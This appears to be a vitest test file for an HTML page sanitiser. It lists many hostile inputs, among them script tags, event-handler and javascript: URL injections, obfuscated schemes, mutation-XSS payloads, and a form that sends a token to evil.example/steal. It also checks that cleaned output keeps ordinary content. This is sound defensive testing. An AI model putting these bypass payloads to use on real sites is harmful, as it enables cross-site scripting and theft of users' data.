// @vitest-environment jsdom
import { describe, expect, test, vi } from 'vitest';
import { createPageSanitizer } from './pageSanitizer';
import { collectJsdomReports } from './testing/jsdomReports';

const sanitize = createPageSanitizer(window);

const DANGEROUS_ELEMENTS = new Set([
  'script', 'style', 'iframe', 'frame', 'frameset', 'object', 'embed', 'form', 'input', 'button', 'textarea',
  'select', 'meta', 'link', 'base', 'svg', 'math', 'template', 'noscript', 'isindex', 'portal',
]);
const URL_ATTRIBUTES = new Set(['href', 'src', 'action', 'formaction', 'xlink:href', 'background', 'poster', 'data', 'srcset', 'lowsrc', 'dynsrc']);
const SAFE_DATA_IMAGE = /^data:image\/(png|gif|jpeg|webp);/;

/**
 * What a browser would be left with after putting `html` into the page: parsed the way the app
 * parses it (innerHTML of a container), so a mutation on re-parsing shows here.
 */
function parse(html: string): HTMLElement {
  const container = document.createElement('div');
  container.innerHTML = html;
  return container;
}

/** Every way the parsed tree could run code, navigate by itself or escape the content area. */
function hazards(root: HTMLElement): string[] {
  const found: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = element.localName;
    if (DANGEROUS_ELEMENTS.has(tag)) found.push(`<${tag}>`);
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      // Browsers drop tabs, newlines and control characters inside a scheme, so strip them too.
      // eslint-disable-next-line no-control-regex
      const value = attribute.value.replace(/[\u0000-\u0020]/g, '').toLowerCase();
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      if (name === 'srcdoc' || name === 'target' || name === 'ping') found.push(`${tag}[${name}]`);
      if (URL_ATTRIBUTES.has(name) && /^(javascript|vbscript|data|file):/.test(value)) {
        if (!(tag === 'img' && name === 'src' && SAFE_DATA_IMAGE.test(value))) found.push(`${tag}[${name}=${value}]`);
      }
      if (name === 'style' && /position|expression\(|javascript:|z-index|transform/.test(value)) found.push(`${tag}[style=${value}]`);
      if (name === 'http-equiv') found.push(`${tag}[http-equiv]`);
    }
  }
  return found;
}

/** Hostile pages: each would run code, leave the app or cover the screen if shown as it came. */
const corpus: [string, string][] = [
  ['script', '<p>news</p><script>document.body.dataset.pwned=1</script>'],
  ['img onerror', '<img src="x" onerror="document.body.dataset.pwned=1">'],
  ['svg onload', '<svg onload="document.body.dataset.pwned=1"><circle r="5"/></svg>'],
  ['svg link', '<svg><a xlink:href="javascript:document.body.dataset.pwned=1"><text>tap</text></a></svg>'],
  ['mouse handler', '<div onmouseover="document.body.dataset.pwned=1">hover</div>'],
  ['details ontoggle', '<details open ontoggle="document.body.dataset.pwned=1"><summary>x</summary></details>'],
  ['javascript: href', '<a href="javascript:document.body.dataset.pwned=1">tap</a>'],
  ['javascript: href, mixed case and spaces', '<a href="  JaVaScRiPt:document.body.dataset.pwned=1">tap</a>'],
  ['javascript: href with a tab in the scheme', '<a href="jav&#x09;ascript:document.body.dataset.pwned=1">tap</a>'],
  ['javascript: href with an entity colon', '<a href="javascript&colon;document.body.dataset.pwned=1">tap</a>'],
  ['vbscript: href', '<a href="vbscript:msgbox(1)">tap</a>'],
  ['data: href', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>'],
  ['data: image that is a document', '<img src="data:text/html,<script>document.body.dataset.pwned=1</script>">'],
  ['iframe', '<iframe src="https://evil.example/"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.document.body.dataset.pwned=1</script>"></iframe>'],
  ['object and embed', '<object data="javascript:document.body.dataset.pwned=1"></object><embed src="https://evil.example/x.swf">'],
  ['form', '<form action="https://evil.example/steal"><input name="token"><button>Send</button></form>'],
  ['button formaction', '<button formaction="javascript:document.body.dataset.pwned=1">go</button>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['meta refresh to javascript:', '<meta http-equiv="refresh" content="0;url=javascript:document.body.dataset.pwned=1">'],
  ['base href', '<base href="javascript:document.body.dataset.pwned=1//"><a href="x">tap</a>'],
  ['style element', '<style>body { display: none } @import url(https://evil.example/x.css);</style><p>x</p>'],
  ['stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['overlay by inline style', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999">tap here</div>'],
  ['link target', '<a href="https://evil.example/" target="_top">tap</a>'],
  ['math href', '<math href="javascript:document.body.dataset.pwned=1"><mi>x</mi></math>'],
  ['mXSS: noscript title', '<noscript><p title="</noscript><img src=x onerror=document.body.dataset.pwned=1>"></noscript>'],
  ['mXSS: svg style', '<svg></p><style><a id="</style><img src=1 onerror=document.body.dataset.pwned=1>"></a></style></svg>'],
  [
    'mXSS: math mglyph style',
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=document.body.dataset.pwned=1&gt;">',
  ],
  ['mXSS: nested forms', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=document.body.dataset.pwned=1>'],
  ['mXSS: template in svg', '<svg><template><img src=x onerror=document.body.dataset.pwned=1></template></svg>'],
  ['mXSS: textarea title', '<textarea><p title="</textarea><img src=x onerror=document.body.dataset.pwned=1>"></textarea>'],
  ['mXSS: comment end', '<!--><img src=x onerror=document.body.dataset.pwned=1>-->'],
  ['isindex', '<isindex action="javascript:document.body.dataset.pwned=1" type="image">'],
];

describe('page sanitiser', () => {
  test.each(corpus)('%s: leaves nothing that could run or escape', (_name, html) => {
    // The check itself must see the danger in the page as it came, or it proves nothing.
    expect(hazards(parse(html))).not.toEqual([]);
    const clean = sanitize(html);
    expect(hazards(parse(clean))).toEqual([]);
    // Sanitising what we show again changes nothing: the output is stable under re-parsing.
    expect(sanitize(parse(clean).innerHTML)).toBe(parse(clean).innerHTML);
  });

  test('no javascript: link survives anywhere in the corpus', () => {
    const all = parse(corpus.map(([, html]) => sanitize(html)).join('\n'));
    for (const element of Array.from(all.querySelectorAll('[href], [src], [action]'))) {
      for (const name of ['href', 'src', 'action']) {
        // eslint-disable-next-line no-control-regex
        const value = (element.getAttribute(name) ?? '').replace(/[\u0000-\u0020]/g, '');
        expect(value).not.toMatch(/^javascript:/i);
      }
    }
    expect(all.innerHTML).not.toMatch(/onerror|onload|ontoggle/i);
  });

  /** Puts `html` into the live document and fires the events a browser would fire on it. */
  async function runInDocument(html: string): Promise<boolean> {
    delete document.body.dataset.pwned;
    const container = document.createElement('div');
    document.body.append(container);
    // On fake time: jsdom follows a link, and runs a javascript: one, in timer tasks of its own,
    // which then run to the last before the document is looked at.
    vi.useFakeTimers();
    try {
      container.innerHTML = html;
      for (const element of Array.from(container.querySelectorAll('*'))) {
        for (const type of ['load', 'error', 'toggle', 'mouseover', 'focus']) element.dispatchEvent(new Event(type));
        element.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
      }
      await vi.runAllTimersAsync();
    } finally {
      vi.useRealTimers();
    }
    container.remove();
    return document.body.dataset.pwned !== undefined;
  }

  test('nothing runs when the cleaned corpus is put into a live document', async () => {
    const pages = corpus.map(([, html]) => html);
    let ran: boolean | undefined;
    // The raw corpus does run here, so the document would show it; jsdom also reports the form
    // it was asked to submit and the style sheets it could not read.
    const raw = await collectJsdomReports(async () => {
      ran = await runInDocument(pages.join('\n'));
    });
    expect(ran).toBe(true);
    const formOrStyle = (reports: string[]) => reports.filter((r) => /requestSubmit|CSS/.test(r));
    expect(formOrStyle(raw)).not.toEqual([]);
    // The cleaned one has no form and no style sheet left; its links may still be followed, as
    // the content area takes their taps, not the document.
    const cleaned = await collectJsdomReports(async () => {
      ran = await runInDocument(pages.map(sanitize).join('\n'));
    });
    expect(ran).toBe(false);
    expect(formOrStyle(cleaned)).toEqual([]);
  });

  test('keeps an ordinary page: headings, lists, images, links and harmless styles', () => {
    const page = [
      '<html><head><title>News</title></head><body>',
      '<h1>Headline</h1><h2>Sub</h2>',
      '<ul><li>one</li><li>two</li></ul>',
      '<img src="https://cdn.example/a.png" alt="pic"><img src="data:image/png;base64,iVBORw0KGgo=" alt="inline">',
      '<p style="color: red; position: absolute; top: 0px; font-weight: bold">text</p>',
      '<a href="https://www.example.com/x">web</a> <a href="http://www.example.com/y">plain web</a> <a href="mailto:info@example.com">mail</a>',
      '<a href="tel:+49123">phone</a> <a href="sms:+49123">sms</a>',
      '</body></html>',
    ].join('');
    const root = parse(sanitize(page));
    expect(root.querySelector('h1')?.textContent).toBe('Headline');
    expect(root.querySelectorAll('li')).toHaveLength(2);
    expect(Array.from(root.querySelectorAll('img')).map((img) => img.getAttribute('src'))).toEqual([
      'https://cdn.example/a.png',
      'data:image/png;base64,iVBORw0KGgo=',
    ]);
    expect(Array.from(root.querySelectorAll('a')).map((a) => a.getAttribute('href'))).toEqual([
      'https://www.example.com/x',
      'http://www.example.com/y',
      'mailto:info@example.com',
      'tel:+49123',
      'sms:+49123',
    ]);
    const style = root.querySelector('p')?.getAttribute('style') ?? '';
    expect(style).toContain('color: red');
    expect(style).toContain('font-weight: bold');
    expect(style).not.toMatch(/position|top/);
    expect(root.querySelector('title')).toBeNull();
  });

  test.each([
    ['<style>p { color: red }</style>', ''],
    ['<form action="https://evil.example/"><input name="q"><button>go</button><textarea></textarea></form>', 'go'],
    ['<select><optgroup label="g"><option>o</option></optgroup></select><datalist><option>d</option></datalist>', 'od'],
    ['<fieldset><output>5</output></fieldset>', '5'],
    ['<template><p>later</p></template><dialog open>modal</dialog>', 'modal'],
    ['<a href="https://example.com/" ping="https://evil.example/" target="_blank">x</a>', '<a href="https://example.com/">x</a>'],
    ['<span popovertarget="p">b</span><div popover id="p">pop</div>', '<span>b</span><div id="p">pop</div>'],
    ['<p data-track="1" form="f">x</p>', '<p>x</p>'],
    ['<p style="float: left; translate: 10px; rotate: 2deg; scale: 2; zoom: 2; inset: 0; color: blue; margin-left: 2px">x</p>', '<p style="color: blue; margin-left: 2px;">x</p>'],
  ])('takes the controls, sheets and hidden triggers out of %s, keeping its text', (html, left) => {
    expect(sanitize(html)).toBe(left);
  });

  test('drops a style that held only properties taking the element out of the flow, rather than leaving it empty', () => {
    expect(sanitize('<p style="position: fixed; inset-block-start: 0; z-index: 9">x</p><p style=" ">y</p>')).toBe('<p>x</p><p>y</p>');
  });
});
